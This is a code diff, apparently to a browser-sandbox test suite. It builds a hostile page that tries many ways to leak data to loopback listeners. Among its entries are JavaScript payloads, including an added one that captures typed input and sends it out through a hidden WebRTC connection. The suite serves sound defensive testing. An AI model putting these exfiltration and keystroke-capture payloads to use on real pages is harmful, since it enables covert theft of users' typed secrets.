@@ -155,6 +155,12 @@ const std::vector<WayOut>& ways()
         {"writtenDeclaredJavascript", "",
          "document.write('<div><template shadowroot=closed>"
          "<iframe src=\"javascript:parent.callOut(RTCPeerConnection, {port})\"></iframe></template></div>')"},
+        // A window held from the start, which the page uses only as the customer types: the keys go out.
+        {"typedCode",
+         "<div><template shadowroot=closed>"
+         "<iframe src='javascript:parent.heldPeer = RTCPeerConnection'></iframe></template></div>",
+         "addEventListener('input', event => attempt('{name}', () =>"
+         "    callOut(window.heldPeer, {port}, event.target.value)), true)"},
         {"parentOfNamed", "",
          "namedFrame(shadowRoot('closed'), '{name}').src = \"javascript:'<iframe name={name}Inner></iframe>'\";"
          "later('{name}', () => callOut(open('', '{name}Inner').parent.RTCPeerConnection, {port}))"},
@@ -164,6 +170,7 @@ const std::vector<WayOut>& ways()
         {"sharedWorker", "", "new SharedWorker(blobUrl(window, transportScript({port})))"},
         {"serviceWorker", "", "navigator.serviceWorker.register('/{name}.js').catch(() => {})"},
         {"socket", "", "new WebSocket('ws://127.0.0.1:{port}/')"},
+        {"secureSocket", "", "new WebSocket('wss://127.0.0.1:{port}/')"},
         {"fetch", "", "fetch('http://127.0.0.1:{port}/').catch(() => {})"},
     };
     return table;
@@ -186,11 +193,11 @@ const later = (name, body) => setTimeout(() => attempt(name, body), 300);
 // Held, so that no collection closes one before it has called out.
 const peers = [];
 // A window's own property, so that frames call it with their own constructor.
-function callOut(Peer, port) {
+function callOut(Peer, port, text = '{text}') {
     const peer = new Peer({iceServers: [
         {urls: 'stun:127.0.0.1:' + port},
         {urls: ['turn:127.0.0.1:' + port, 'turn:127.0.0.1:' + port + '?transport=tcp'],
-         username: '{text}', credential: 'secret'}]});
+         username: text, credential: 'secret'}]});
     peers.push(peer);
     peer.createDataChannel('out');
     peer.createOffer().then(offer => peer.setLocalDescription(offer));
@@ -231,9 +238,11 @@ QStringList waysOut()
     return names;
 }
 
-QStringList waysLeftOpen()
+QStringList waysLeftOpen(web::Reach reach)
 {
-    return {"declaredShadowJavascript", "writtenDeclaredJavascript"};
+    if (reach == web::Reach::network)
+        return {"secureSocket"};
+    return {};
 }
 
 QStringList waysThatReached(const QStringList& reached)
@@ -244,15 +253,19 @@ QStringList waysThatReached(const QStringList& reached)
     return names;
 }
 
-QString hostilePage(const LoopbackListeners& listeners)
+QString hostileMarkup(const LoopbackListeners& listeners)
 {
-    QString html =
-        QString("<!doctype html>\n<link rel=preconnect href='http://127.0.0.1:%1/'>\n<body>\n<script>%2</script>\n")
-            .arg(listeners.port("preconnect"))
-            .arg(QString(helpers).replace("{text}", leakedText));
+    QString html = QString("<link rel=preconnect href='http://127.0.0.1:%1/'>\n<body>\n<script>%2</script>\n")
+                       .arg(listeners.port("preconnect"))
+                       .arg(QString(helpers).replace("{text}", leakedText));
     for (const WayOut& way : ways())
         html += attempted(way, listeners);
-    return html
+    return html + "<script>setTimeout(() => { document.title = tried.join(', '); }, 3000);</script>\n";
+}
+
+QString hostilePage(const LoopbackListeners& listeners)
+{
+    return "<!doctype html>\n" + hostileMarkup(listeners)
            + QString("<script>setTimeout(() => { %1; document.title = tried.join(', '); }, 3000);</script>\n")
                  .arg(filledIn(reopened.script, reopened, listeners));
 }
